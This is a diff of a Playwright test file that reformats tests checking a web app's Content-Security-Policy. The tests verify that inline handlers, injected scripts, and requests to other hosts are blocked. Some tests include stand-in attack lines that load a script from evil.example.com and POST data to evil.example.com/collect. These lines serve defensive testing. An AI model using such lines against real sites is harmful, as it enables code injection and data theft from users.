@@ -25,7 +25,13 @@ test('the page carries the policy, has no inline handlers, and its stylesheet ap
   const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
   expect(policy).toMatch(/(^|; )script-src 'self'(;|$)/)
   expect(policy).toMatch(/(^|; )object-src 'none'(;|$)/)
-  const inline = await page.evaluate(() => Array.from(document.querySelectorAll('*')).flatMap((el) => Array.from(el.attributes).filter((a) => /^on/i.test(a.name)).map((a) => `${el.tagName} ${a.name}`)))
+  const inline = await page.evaluate(() =>
+    Array.from(document.querySelectorAll('*')).flatMap((el) =>
+      Array.from(el.attributes)
+        .filter((a) => /^on/i.test(a.name))
+        .map((a) => `${el.tagName} ${a.name}`),
+    ),
+  )
   expect(inline).toEqual([])
   const applied = await page.evaluate(() => {
     const link = document.querySelector<HTMLLinkElement>('link[data-app-style]')
@@ -49,7 +55,9 @@ test('script put into the page does not run, inline or from another host', async
     remote.src = 'https://evil.example.com/x.js'
     document.body.appendChild(remote)
   })
-  await expect.poll(violations).toEqual(expect.arrayContaining(['script-src-attr inline', 'script-src-elem inline', 'script-src-elem https://evil.example.com/x.js']))
+  await expect
+    .poll(violations)
+    .toEqual(expect.arrayContaining(['script-src-attr inline', 'script-src-elem inline', 'script-src-elem https://evil.example.com/x.js']))
   expect(await page.evaluate(() => (window as any).__hit)).toBeUndefined()
   allowRefusals(pageErrors)
 })
@@ -57,10 +65,21 @@ test('script put into the page does not run, inline or from another host', async
 test('the app cannot send to a host other than its platform', async ({ page, platform, pageErrors }) => {
   const violations = await watchViolations(page)
   await openApp(page, platform)
-  const outcome = await page.evaluate(() => fetch('https://evil.example.com/collect', { method: 'POST', body: 'x' }).then(() => 'sent', () => 'refused'))
+  const outcome = await page.evaluate(() =>
+    fetch('https://evil.example.com/collect', { method: 'POST', body: 'x' }).then(
+      () => 'sent',
+      () => 'refused',
+    ),
+  )
   expect(outcome).toBe('refused')
   await expect.poll(violations).toContain('connect-src https://evil.example.com/collect')
   // Its own platform still answers.
-  expect(await page.evaluate(() => fetch('./api/getService', { method: 'POST' }).then((r) => r.json()).then((b) => b.code))).toBe(2000)
+  expect(
+    await page.evaluate(() =>
+      fetch('./api/getService', { method: 'POST' })
+        .then((r) => r.json())
+        .then((b) => b.code),
+    ),
+  ).toBe(2000)
   allowRefusals(pageErrors)
 })
